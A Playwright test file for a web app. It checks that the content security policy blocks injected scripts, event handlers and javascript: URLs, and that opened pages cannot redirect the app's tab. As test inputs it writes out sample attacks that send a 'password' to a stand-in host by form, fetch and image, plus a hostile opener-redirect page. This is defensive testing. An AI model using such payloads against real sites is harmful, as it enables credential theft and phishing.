import type { BrowserContext, Page } from '@playwright/test';
import { useCamera } from './fixtures/fake-camera';
import {
  type DemoBackend,
  expect,
  openIssueCard,
  openMenuEntry,
  signedInElsewhere,
  test,
  typeInto,
  waitForRequest,
} from './fixtures';
import { charts } from './screens/dashboard';
import { settings } from './screens/settings';
import { editor, openEditor, openProfile, profile } from './screens/profile';
import { detail, MINE_WIP, segment } from './screens/work-detail';
import { presentedOverlay } from './steps/at-rest';

// The browser camera films a test pattern, allowed without asking (launch options hold for a
// whole worker, so the camera tests of this file share them).
useCamera();

/**
 * The .invalid ending is reserved and never resolves, so a page at this address can come only from
 * a route set by the test.
 */
const INFO_SITE = 'http://info.invalid/';

/**
 * Both lists are optional because nothing creates them up front: the recorder sets one, and an
 * injected script that manages to run creates the other. An undefined injected list therefore
 * means that none of them ran.
 */
declare global {
  interface Window {
    policyViolations?: string[];
    injected?: string[];
  }
}

/** Collects what the content policy blocks, from the first script of every page on. */
async function recordViolations(page: Page): Promise<void> {
  // An init script runs ahead of the page's own scripts, but only on later navigations. Callers
  // must reload after this, or the document already open goes unrecorded. Each load also starts a
  // new, empty list.
  await page.addInitScript(() => {
    window.policyViolations = [];
    // Each entry is the directive followed by what was blocked. Inline code is reported under the
    // finer directive names, for example "script-src-elem inline", so readers of the list compare
    // by prefix.
    document.addEventListener('securitypolicyviolation', (event) => {
      window.policyViolations?.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
}

/**
 * Without the recorder this also gives an empty list, so expecting no violations proves something
 * only after recordViolations and a reload.
 */
const violations = (page: Page) => page.evaluate(() => window.policyViolations ?? []);

test.describe('content security policy', () => {
  test(
    'the page and its header carry one policy that keeps scripts to the app',
    { tag: ['@shell'] },
    async ({ page, baseURL }) => {
      // A plain request is used here because the header is read from the response, while the meta
      // element below is read from the loaded document.
      const response = await page.request.get(`${baseURL}/`);
      const header = response.headers()['content-security-policy'] ?? '';
      await page.goto('/');
      // The page can hold a second policy element, marked with data-service-origin. It is left out
      // here because getAttribute fails when a locator matches two elements.
      const meta = await page
        .locator('meta[http-equiv="Content-Security-Policy"]:not([data-service-origin])')
        .getAttribute('content');
      // Browsers ignore frame-ancestors in a meta element, so the header has to add that
      // directive. Everything before it must match the element's text exactly.
      expect(header).toBe(`${meta}; frame-ancestors 'none'`);
      // Turns the policy into a map from directive to its sources: "object-src 'none'" becomes the
      // key object-src with the list ["'none'"]. A missing policy leaves no usable entries, and
      // the expectations below fail.
      const directives = new Map(
        (meta ?? '').split('; ').map((part) => [part.split(' ')[0], part.split(' ').slice(1)]),
      );
      const scripts = directives.get('script-src') ?? [];
      expect(scripts[0]).toBe("'self'");
      // After 'self', only hashes of particular inline scripts may follow. A host name or
      // 'unsafe-inline' would fail the pattern.
      for (const source of scripts.slice(1)) expect(source).toMatch(/^'sha256-[A-Za-z0-9+/=]+'$/);
      expect(directives.get('object-src')).toEqual(["'none'"]);
      expect(directives.get('base-uri')).toEqual(["'self'"]);
      expect(directives.get('form-action')).toEqual(["'none'"]);
    },
  );

  test(
    'requests and pictures are narrowed to the stored service address at start',
    { tag: ['@login'] },
    async ({ app: page, backend }) => {
      // When a page carries several policies, a request must pass all of them. This second element
      // can therefore only tighten the first, not loosen it.
      const narrowed = page.locator(
        'meta[http-equiv="Content-Security-Policy"][data-service-origin]',
      );
      await expect(narrowed).toHaveAttribute('data-service-origin', backend.url);
      await expect(narrowed).toHaveAttribute(
        'content',
        `connect-src 'self' ${backend.url}; img-src 'self' data: blob: ${backend.url}`,
      );
    },
  );

  test(
    'signing in, the dashboard charts, pictures and the camera work under it',
    { tag: ['@login', '@dashboard', '@issues', '@detail', '@profile', '@profile-edit'] },
    async ({ app: page }) => {
      // The recorder goes in before the reload, so the list covers the whole run from the sign-in
      // page on.
      await recordViolations(page);
      await page.reload();
      await typeInto(page.getByLabel('Username', { exact: true }), 'demouser', { delay: 40 });
      await typeInto(page.getByLabel('Password', { exact: true }), 'tarvo123', { delay: 40 });
      await page.getByRole('button', { name: 'Login', exact: true }).click();

      const canvases = charts(page).locator('canvas');
      // Waiting for both canvases comes first because evaluateAll does not wait: with no canvas
      // yet, it would simply return an empty list.
      await expect(canvases).toHaveCount(2);
      // Drawn: some pixels of each chart are no longer transparent.
      await expect
        .poll(() =>
          canvases.evaluateAll((all) =>
            all.map((element) => {
              const canvas = element as HTMLCanvasElement;
              const data = canvas.getContext('2d')?.getImageData(0, 0, canvas.width, canvas.height);
              // Pixel data comes as four bytes per pixel, red, green, blue and alpha, so indexes
              // 3, 7, 11 and so on hold the alpha values. One that is not zero means something was
              // drawn. A missing context counts as not drawn, and the poll tries again.
              return (data?.data ?? []).some((value, index) => index % 4 === 3 && value !== 0);
            }),
          ),
        )
        .toEqual([true, true]);

      await openMenuEntry(page, 'Issue');
      const picture = page
        .locator('app-issue-card:visible')
        .filter({ hasText: MINE_WIP })
        .locator('img');
      // naturalWidth stays 0 while a picture is loading and also when it was blocked or broken, so
      // a positive width shows that it really arrived.
      await expect
        .poll(() => picture.evaluate((img) => (img as HTMLImageElement).naturalWidth))
        .toBeGreaterThan(0);

      await openProfile(page);
      await expect
        .poll(() =>
          profile(page)
            .locator('img.picture')
            .evaluate((img) => (img as HTMLImageElement).naturalWidth),
        )
        .toBeGreaterThan(0);
      await openEditor(page);
      await editor(page).getByRole('button', { name: 'Add Picture' }).click();
      // The wait for the upload starts before the clicks that lead to it; set up afterwards, it
      // could miss the request.
      const upload = waitForRequest<{ base64Image: string }>(page, 'changeavatar');
      await page.getByRole('button', { name: 'Camera' }).click();
      const camera = page.locator('pwa-camera');
      await expect(camera.locator('video')).toBeVisible();
      await camera.locator('.shutter').click();
      await camera.locator('.accept-use').click();
      // Base64 text of a JPEG begins with /9j/. Anchoring the pattern at the start also rules out
      // a "data:" prefix in front of it.
      expect((await upload).base64Image).toMatch(/^\/9j\//);
      await expect(page.getByText('Avatar Updated')).toBeVisible();

      // Checked last, so a single blocked chart, picture, camera or upload resource anywhere in
      // the steps above fails the test.
      expect(await violations(page)).toEqual([]);
    },
  );

  const ELSEWHERE = 'http://elsewhere.invalid';
  // Each row gives a test name, the action to try in the page, and the directives that must each
  // report a refusal. The action runs once the recorder is active and the sign-in page is visible.
  const INJECTIONS: [name: string, inject: (page: Page) => Promise<void>, refused: string[]][] = [
    [
      'a script written into the served page',
      async (page) => {
        // The pattern matches addresses that end in a slash, which means the document and not its
        // script files. The real response is passed on with its headers, so the altered body is
        // still served under the app's policy header.
        await page.route('**/', async (route) => {
          const response = await route.fetch();
          const body = (await response.text()).replace(
            '</body>',
            "<script>(window.injected ??= []).push('page')</script></body>",
          );
          await route.fulfill({ response, body });
        });
        // The added script is part of the served document, so it takes another load to bring it
        // in. The recorder starts again with that load.
        await page.reload();
        await expect(page.getByLabel('Username', { exact: true })).toBeVisible();
      },
      ['script-src'],
    ],
    [
      'a script element added at run time',
      (page) =>
        page.evaluate(() => {
          const script = document.createElement('script');
          script.textContent = "(window.injected ??= []).push('element')";
          document.body.append(script);
        }),
      ['script-src'],
    ],
    [
      'markup with an event handler',
      (page) =>
        page.evaluate(() => {
          const box = document.createElement('div');
          // Script elements set through innerHTML do not run, but event handlers do. The empty
          // data address is not a valid picture, so its error event would call the handler if the
          // policy let it.
          box.innerHTML = `<img src="data:," onerror="(window.injected ??= []).push('handler')">`;
          document.body.append(box);
        }),
      ['script-src'],
    ],
    [
      'a javascript: address',
      (page) =>
        page.evaluate(() => {
          const link = document.createElement('a');
          link.href = "javascript:(window.injected ??= []).push('address')";
          document.body.append(link);
          link.click();
        }),
      ['script-src'],
    ],
    [
      'a form sent to another site',
      (page) =>
        page.evaluate((target) => {
          const form = document.createElement('form');
          form.method = 'post';
          // A new tab: a blocked navigation of the app's own tab leaves Playwright waiting for
          // it to finish. Unblocked, either one sends the field to the other site.
          form.target = '_blank';
          form.action = `${target}/sign-in`;
          const field = document.createElement('input');
          field.name = 'password';
          field.value = 'taken';
          form.append(field);
          document.body.append(form);
          // requestSubmit acts like a press of a submit button, with validation and the submit
          // event, which a plain submit() would skip.
          form.requestSubmit();
        }, ELSEWHERE),
      ['form-action'],
    ],
    [
      'a request and a picture sent to another host',
      (page) =>
        page.evaluate((target) => {
          // A blocked fetch rejects. The rejection is swallowed here because the proof is the
          // recorded violation, not the outcome of the call.
          void fetch(`${target}/collect?password=taken`).catch(() => undefined);
          const img = document.createElement('img');
          img.src = `${target}/pixel.png?password=taken`;
          img.alt = '';
          document.body.append(img);
        }, ELSEWHERE),
      ['connect-src', 'img-src'],
    ],
  ];
  for (const [name, inject, refused] of INJECTIONS) {
    test(
      `${name} is refused`,
      { tag: ['@login', '@issues', '@detail', '@settings'] },
      async ({ app: page }) => {
        const reached: string[] = [];
        // The route sits on the context so that it also sees the new tab that the form would open.
        // A 204 answer carries no content, so a request that got through is noted without loading
        // a page.
        await page.context().route(`${ELSEWHERE}/**`, async (route) => {
          reached.push(route.request().url());
          await route.fulfill({ status: 204 });
        });
        await recordViolations(page);
        await page.reload();
        await expect(page.getByLabel('Username', { exact: true })).toBeVisible();
        // Taken after the reload and before the attempt, to show later that the app's tab was not
        // moved elsewhere.
        const address = page.url();
        await inject(page);
        // Violations are reported asynchronously, hence the poll. The prefix match lets
        // "script-src" accept "script-src-elem" and "script-src-attr" as well.
        for (const directive of refused) {
          await expect
            .poll(() => violations(page))
            .toContainEqual(expect.stringMatching(new RegExp(`^${directive}`)));
        }
        // These checks for absence come after the refusals were seen. Made earlier, they could
        // pass merely because nothing had happened yet.
        expect(await page.evaluate(() => window.injected)).toBeUndefined();
        expect(reached).toEqual([]);
        expect(page.url()).toBe(address);
        // The app itself still runs.
        await typeInto(page.getByLabel('Username', { exact: true }), 'demo', { delay: 40 });
        await expect(page.getByLabel('Username', { exact: true })).toHaveValue('demo');
      },
    );
  }
});

/** A page that, given the chance, sends the app's tab to a fake sign-in page. */
const HOSTILE_PAGE = `<!doctype html><title>Opened</title><h1>Opened</h1><script>
  if (window.opener) window.opener.location = 'http://fake-sign-in.invalid/';
  document.title = window.opener ? 'had an opener' : 'no opener';
</script>`;

/**
 * Routed on the context because the tab that will load this page does not exist yet, and a route
 * on the app's page would not apply to it.
 */
async function serveHostile(context: BrowserContext, pattern: string): Promise<void> {
  await context.route(pattern, (route) =>
    route.fulfill({ contentType: 'text/html', body: HOSTILE_PAGE }),
  );
}

test.describe('pages the app opens in the browser', () => {
  const OPENERS: [
    name: string,
    pattern: (backend: string) => string,
    open: (page: Page) => Promise<void>,
  ][] = [
    [
      'an attached file',
      (backend) => `${backend}/files/**`,
      async (page) => {
        await openMenuEntry(page, 'Issue');
        await openIssueCard(page, MINE_WIP);
        await segment(page, 'Files').click();
        await detail(page).getByRole('button', { name: 'Download' }).first().click();
      },
    ],
    [
      'an information page',
      () => `${INFO_SITE}**`,
      async (page) => {
        await openMenuEntry(page, 'Settings');
        await settings(page).getByRole('button', { name: 'Privacy Policy' }).click();
      },
    ],
  ];
  for (const [name, pattern, open] of OPENERS) {
    test(
      `${name} opens without a way back to the app's tab`,
      { tag: ['@issues', '@detail', '@settings'] },
      async ({ signedIn: page, context, backend }) => {
        await serveHostile(context, pattern(backend.url));
        const appAddress = page.url();
        const opened = context.waitForEvent('page');
        await open(page);
        const tab = await opened;
        await expect(tab.getByRole('heading', { name: 'Opened' })).toBeVisible();
        await expect(tab).toHaveTitle('no opener');
        expect(await tab.evaluate(() => document.referrer)).toBe('');
        expect(page.url()).toBe(appAddress);
        await tab.close();
        await expect(page.locator('app-work-detail, app-settings')).toBeVisible();
      },
    );
  }
});

test.describe('an issue changed by someone else meanwhile', () => {
  /** The same issue, changed from another device while this one shows it. */
  async function changeElsewhere(backend: DemoBackend): Promise<void> {
    const { call, base } = await signedInElsewhere(backend);
    const listed = (await call('inclist', { ...base, type: 'me', page: 1, q: MINE_WIP }))[
      'content'
    ] as { data: Record<string, unknown>[] };
    const changed = await call('incupdate', {
      ...base,
      data: { ...listed.data[0], inc_desc: 'The charger was swapped on the other phone.' },
    });
    expect(changed['status']).toBe(true);
  }

  test(
    'a workflow step on the old record is refused, and the current record is shown',
    { tag: ['@issues', '@detail'] },
    async ({ signedIn: page, backend }) => {
      await openMenuEntry(page, 'Issue');
      await openIssueCard(page, MINE_WIP);
      const shown = detail(page);
      await expect(shown.locator('h2.head')).toHaveText(MINE_WIP, { ignoreCase: true });

      await changeElsewhere(backend);

      await shown.locator('ion-footer').getByRole('button', { name: 'Pending' }).click();
      const alert = presentedOverlay(page, 'alert');
      await expect(alert).toContainText('Someone else changed this issue meanwhile');
      await alert.getByRole('button', { name: 'OK' }).click();
      await expect(shown.getByText('The charger was swapped on the other phone.')).toBeVisible();
      await expect(shown.locator('app-issue-status-pill')).toHaveText('Work in Progress');

      // Done again on the record now shown, the step goes through and keeps the other change.
      await shown.locator('ion-footer').getByRole('button', { name: 'Pending' }).click();
      await expect(presentedOverlay(page, 'toast').getByText('Updated')).toBeVisible();
      await expect(shown.locator('app-issue-status-pill')).toHaveText('Pending');
      await expect(shown.getByText('The charger was swapped on the other phone.')).toBeVisible();
    },
  );

  test(
    'an edit made on the old record is refused and keeps what was typed; a second Save is made knowingly',
    { tag: ['@issues', '@detail', '@issue-editor'] },
    async ({ signedIn: page, backend }) => {
      await openMenuEntry(page, 'Issue');
      await openIssueCard(page, MINE_WIP);
      const shown = detail(page);
      await shown.getByRole('button', { name: 'Edit Issue' }).click();
      const issueEditor = page.locator('app-work-add');
      const head = issueEditor.getByLabel('Head');
      await head.fill('Battery swapped, charger to check');
      await changeElsewhere(backend);

      const save = issueEditor.getByRole('button', { name: 'Save Post' });
      await save.click();
      const alert = presentedOverlay(page, 'alert');
      await expect(alert).toContainText('Someone else changed this issue meanwhile');
      await alert.getByRole('button', { name: 'OK' }).click();
      await expect(head).toHaveValue('Battery swapped, charger to check');

      await save.click();
      await expect(issueEditor).toHaveCount(0);
      await expect(presentedOverlay(page, 'toast').getByText('Updated')).toBeVisible();
      await expect(shown.locator('h2.head')).toHaveText('Battery swapped, charger to check', {
        ignoreCase: true,
      });
    },
  );
});
